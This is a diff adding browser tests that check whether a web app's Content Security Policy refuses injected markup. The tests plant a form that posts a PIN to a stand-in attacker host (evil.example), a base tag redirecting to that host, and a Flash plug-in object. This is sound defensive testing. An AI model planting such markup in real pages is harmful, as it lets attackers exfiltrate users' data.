@@ -104,3 +104,58 @@ test.each([
   }
   expect(await addScript(page)).toEqual({ outcome, ran })
 })
+
+/*
+ * Markup planted in the app's page (by whatever slipped past the walls above) can neither send
+ * what it gathered to another site with a form, nor move the page's base address, nor load a
+ * plug-in.
+ */
+const FOREIGN_FORM =
+  '<form method="post" action="http://evil.example/collect"><input name="pin" value="1234"></form>'
+
+/** Adds `html`'s element to the page (submitting a form); the directive that refused it, if any. */
+async function plant(page: Page, html: string) {
+  return page
+    .evaluate(
+      (markup) =>
+        new Promise<string | null>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (event) =>
+            resolve(event.effectiveDirective),
+          )
+          setTimeout(() => resolve(null), 3000)
+          const holder = document.createElement('div')
+          holder.innerHTML = markup
+          const element = holder.firstElementChild
+          if (!element) throw new Error(`nothing to plant in ${markup}`)
+          ;(element.tagName === 'BASE' ? document.head : document.body).append(element)
+          if (element instanceof HTMLFormElement) element.submit()
+        }),
+      html,
+    )
+    .catch(() => 'left the page')
+}
+
+test.each([
+  ['a form posting to another site', FOREIGN_FORM, 'form-action'],
+  ['a base address on another site', '<base href="http://evil.example/">', 'base-uri'],
+  [
+    'a plug-in',
+    '<object data="/plugin.swf" type="application/x-shockwave-flash"></object>',
+    'object-src',
+  ],
+])('the app refuses %s', async (_name, html, directive) => {
+  const { page, url } = journey()
+  await page.goto(url)
+  await page.getByTestId('login.signIn').waitFor()
+  expect(await plant(page, html)).toBe(directive)
+  expect(journey().foreignRequests).toEqual([])
+})
+
+// The check of the test itself: without a policy the planted form does post off the site.
+test('a page without a policy lets the planted form post to another site', async () => {
+  const { page } = journey()
+  await openPageWithoutPolicy(page)
+  const posted = page.waitForRequest('http://evil.example/collect')
+  await plant(page, FOREIGN_FORM)
+  expect((await posted).method()).toBe('POST')
+})
